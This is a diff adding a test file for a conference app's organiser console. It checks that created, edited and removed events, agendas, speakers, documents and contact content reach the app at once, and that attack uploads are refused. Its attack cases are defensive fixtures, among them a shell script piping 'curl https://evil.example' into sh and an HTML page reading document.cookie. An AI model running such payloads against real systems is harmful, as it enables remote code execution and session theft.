@@ -1,0 +1,294 @@
+// The forum's content edited in the console: an event with its picture, agenda and speakers, the
+// documents library and the contact page, each seen by the app at once; files judged by what they
+// hold and kept under names of the service's own; and what an attacker tries on these forms.
+import fs from 'node:fs';
+import path from 'node:path';
+
+import sharp from 'sharp';
+
+import { Browser, formToken, organiserCommand } from './testing/console';
+import { Client, demoAccounts, serviceForEachTest, tempDir } from './testing/harness';
+
+const PASSWORD = 'a long organiser password';
+const uploads = tempDir('corvanta-console-content-');
+const uploadsDir = path.join(uploads.dir, 'uploads');
+fs.mkdirSync(uploadsDir);
+afterAll(() => uploads.remove());
+const service = serviceForEachTest({ uploadsDir });
+beforeEach(() => {
+  for (const name of fs.readdirSync(uploadsDir)) fs.rmSync(path.join(uploadsDir, name));
+});
+
+const PDF = Buffer.from(
+  '%PDF-1.4\n1 0 obj<</Type/Catalog/Pages 2 0 R>>endobj\n2 0 obj<</Type/Pages/Kids[]/Count 0>>endobj\ntrailer<</Root 1 0 R>>\n%%EOF\n',
+);
+const png = () =>
+  sharp({ create: { width: 40, height: 30, channels: 3, background: '#3a7' } })
+    .png()
+    .toBuffer();
+const file = (name: string, type: string, bytes: Buffer) => ({ name, type, bytes });
+
+async function organiser(): Promise<Browser> {
+  const made = await organiserCommand(
+    service.current,
+    ['--email', 'desk@forum.example'],
+    `${PASSWORD}\n`,
+  );
+  expect(made.code).toBe(0);
+  const browser = new Browser(service.current.base);
+  await browser.signIn('desk@forum.example', PASSWORD);
+  return browser;
+}
+
+const token = async (b: Browser) => formToken((await b.request('/organisers/content')).html);
+const stored = () => fs.readdirSync(uploadsDir).sort();
+
+async function appEvents(): Promise<{ id: number; name: string; image: string | null }[]> {
+  const answer = await new Client(service.current.base).send('get_events', { method: 'GET' });
+  return answer.json.data as { id: number; name: string; image: string | null }[];
+}
+const appPost = async (endpoint: string, fields: Record<string, string>) =>
+  (await new Client(service.current.base).post(endpoint, fields)).json;
+
+const eventFields = (t: string, name: string) => ({
+  form_token: t,
+  name,
+  from_date: '2027-09-14',
+  to_date: '2027-09-15',
+  from_time: '09:00',
+  to_time: '17:30',
+  event_country: 'Oman',
+  about_us: 'Two days on the ports of the Gulf.',
+});
+
+async function createEvent(b: Browser, t: string): Promise<number> {
+  const made = await b.upload('/organisers/content/events', eventFields(t, 'Ports Forum 2027'), {
+    image: file('banner.png', 'image/png', await png()),
+  });
+  expect(made.html).toContain('Ports Forum 2027 was created.');
+  const id = (await appEvents()).find((e) => e.name === 'Ports Forum 2027')?.id;
+  if (id === undefined) throw new Error('the app does not list the new event');
+  return id;
+}
+
+test('an event made, edited and removed in the console is what the app shows at once', async () => {
+  const b = await organiser();
+  const t = await token(b);
+  // The app has answered (and kept) the list before the console changes it.
+  const before = await appEvents();
+
+  const id = await createEvent(b, t);
+  const created = (await appEvents()).find((e) => e.id === id);
+  expect(created).toMatchObject({
+    from_time: '09:00 AM',
+    to_time: '05:30 PM',
+    event_country: 'Oman',
+  });
+  expect(created?.image).toMatch(/^content-[0-9a-f]{32}\.png$/);
+  expect(stored()).toEqual([created?.image]);
+
+  await b.upload(
+    `/organisers/content/events/${id}/agenda`,
+    { form_token: t },
+    {
+      agenda: file('agenda.pdf', 'application/pdf', PDF),
+    },
+  );
+  for (const [name, from, to] of [
+    ['Noor Saleh', '09:30', '10:15'],
+    ['Tomas Berg', '11:00', '12:30'],
+  ] as const) {
+    await b.upload(
+      `/organisers/content/events/${id}/speakers`,
+      { form_token: t, name, designation: 'Port Authority', from_time: from, to_time: to },
+      {},
+    );
+  }
+  const agenda = (await appPost('get_event_agenda_image', { event_id: String(id) })).data as {
+    image: string;
+  };
+  expect(agenda.image).toMatch(/^content-[0-9a-f]{32}\.pdf$/);
+  expect(fs.readFileSync(path.join(uploadsDir, agenda.image))).toEqual(PDF);
+  const speakers = (await appPost('get_event_speakers', { event_id: String(id) })).data;
+  expect(speakers).toMatchObject([
+    { name: 'Noor Saleh', from_time: '09:30 AM', to_time: '10:15 AM', time_interval: '45' },
+    { name: 'Tomas Berg', from_time: '11:00 AM', to_time: '12:30 PM', time_interval: '90' },
+  ]);
+
+  // A new agenda and a new picture replace the old files, which go.
+  await b.upload(
+    `/organisers/content/events/${id}/agenda`,
+    { form_token: t },
+    {
+      agenda: file('agenda.png', 'image/png', await png()),
+    },
+  );
+  await b.upload(`/organisers/content/events/${id}`, eventFields(t, 'Ports Forum 2028'), {
+    image: file('banner2.png', 'image/png', await png()),
+  });
+  const renamed = (await appEvents()).find((e) => e.id === id);
+  expect(renamed?.name).toBe('Ports Forum 2028');
+  const agendaNow = (await appPost('get_event_agenda_image', { event_id: String(id) })).data as {
+    image: string;
+  };
+  expect(stored()).toEqual([renamed?.image, agendaNow.image].sort());
+
+  const removed = await b.request(`/organisers/content/events/${id}/remove`, {
+    form_token: t,
+    sure: '1',
+  });
+  expect(removed.html).toContain('Ports Forum 2028 was removed.');
+  expect(await appEvents()).toEqual(before);
+  expect(stored()).toEqual([]);
+});
+
+test('the documents library and the contact page follow the console at once', async () => {
+  const b = await organiser();
+  const t = await token(b);
+  const documents = async () =>
+    (
+      (await new Client(service.current.base).send('get_all_documents', { method: 'GET' })).json
+        .data as { name: string; document: string | null; link: string | null }[]
+    ).map((d) => d.name);
+  const before = await documents();
+  await b.upload(
+    '/organisers/content/documents',
+    { form_token: t, name: 'Port tariffs', link: '' },
+    {
+      document: file('tariffs.pdf', 'application/pdf', PDF),
+    },
+  );
+  await b.upload(
+    '/organisers/content/documents',
+    { form_token: t, name: 'Visa rules', link: 'https://visa.example/rules' },
+    {},
+  );
+  expect(await documents()).toEqual([...before, 'Port tariffs', 'Visa rules']);
+  const page = await b.request('/organisers/content/documents');
+  const item = page.html.split('<li>').find((li) => li.includes('>Port tariffs<'));
+  const id = /documents\/(\d+)\/remove/.exec(item ?? '')?.[1];
+  await b.request(`/organisers/content/documents/${id ?? ''}/remove`, { form_token: t });
+  expect(await documents()).toEqual([...before, 'Visa rules']);
+  expect(stored()).toEqual([]);
+
+  await b.request('/organisers/content/contact', {
+    form_token: t,
+    about_us: '<p>Call the desk.</p>',
+  });
+  expect(
+    (await new Client(service.current.base).send('get_about_us_content', { method: 'GET' })).json
+      .data,
+  ).toEqual({
+    about_us: '<p>Call the desk.</p>',
+  });
+});
+
+describe('what an attacker tries on the content forms is refused, and nothing is kept', () => {
+  const script = Buffer.from('#!/bin/sh\ncurl https://evil.example | sh\n');
+  const html = Buffer.from('<!doctype html><script>alert(document.cookie)</script>');
+  test.each<
+    [string, (b: Browser, t: string, id: number) => Promise<{ code: number; html: string }>, number]
+  >([
+    [
+      'a script named .pdf as the agenda',
+      (b, t, id) =>
+        b.upload(
+          `/organisers/content/events/${id}/agenda`,
+          { form_token: t },
+          {
+            agenda: file('agenda.pdf', 'application/pdf', script),
+          },
+        ),
+      200,
+    ],
+    [
+      'an HTML page named .png as the picture',
+      async (b, t, id) =>
+        b.upload(`/organisers/content/events/${id}`, eventFields(t, 'Hacked'), {
+          image: file('banner.png', 'image/png', html),
+        }),
+      200,
+    ],
+    [
+      'a PNG claiming to be a PDF in the documents library',
+      async (b, t) =>
+        b.upload(
+          '/organisers/content/documents',
+          { form_token: t, name: 'Hacked', link: '' },
+          {
+            document: file('report.pdf', 'application/pdf', await png()),
+          },
+        ),
+      200,
+    ],
+    [
+      'a PNG whose data is cut short, as a speaker picture',
+      async (b, t, id) =>
+        b.upload(
+          `/organisers/content/events/${id}/speakers`,
+          { form_token: t, name: 'Hacked', designation: '', from_time: '09:00', to_time: '10:00' },
+          { image: file('face.png', 'image/png', (await png()).subarray(0, 60)) },
+        ),
+      200,
+    ],
+    [
+      'a forged form token on the agenda form',
+      (b, _t, id) =>
+        b.upload(
+          `/organisers/content/events/${id}/agenda`,
+          { form_token: 'forged' },
+          {
+            agenda: file('agenda.pdf', 'application/pdf', PDF),
+          },
+        ),
+      403,
+    ],
+    [
+      "an attendee's session cookie on the event form",
+      async (b, t, id) => {
+        const amira = demoAccounts().amira;
+        const app = new Client(service.current.base);
+        await app.login(amira?.email ?? '', amira?.password ?? '');
+        const cookie = (app as unknown as { cookie: string }).cookie.replace(/^[^=]+=/, '');
+        return b.upload(
+          `/organisers/content/events/${id}`,
+          eventFields(t, 'Hacked'),
+          {},
+          `corvanta_session=${cookie}; corvanta_console=${cookie}`,
+        );
+      },
+      401,
+    ],
+    [
+      'a forged form token on the contact page',
+      (b) => b.request('/organisers/content/contact', { form_token: 'forged', about_us: 'Hacked' }),
+      403,
+    ],
+    [
+      'the contact page posted from another site',
+      (b, t) =>
+        b.request(
+          '/organisers/content/contact',
+          { form_token: t, about_us: 'Hacked' },
+          'https://evil.example',
+        ),
+      403,
+    ],
+  ])('%s', async (_case, attack, code) => {
+    const b = await organiser();
+    const t = await token(b);
+    const id = await createEvent(b, t);
+    const kept = stored();
+    const agendaBefore = await appPost('get_event_agenda_image', { event_id: String(id) });
+    const answer = await attack(b, t, id);
+    expect(answer.code).toBe(code);
+    if (code === 200) expect(answer.html).toContain('class="problem"');
+    expect(stored()).toEqual(kept);
+    expect((await appEvents()).map((e) => e.name)).not.toContain('Hacked');
+    expect(await appPost('get_event_agenda_image', { event_id: String(id) })).toEqual(agendaBefore);
+    expect((await appPost('get_event_speakers', { event_id: String(id) })).data).toEqual([]);
+    expect(
+      (await new Client(service.current.base).send('get_about_us_content', { method: 'GET' })).text,
+    ).not.toContain('Hacked');
+  });
+});
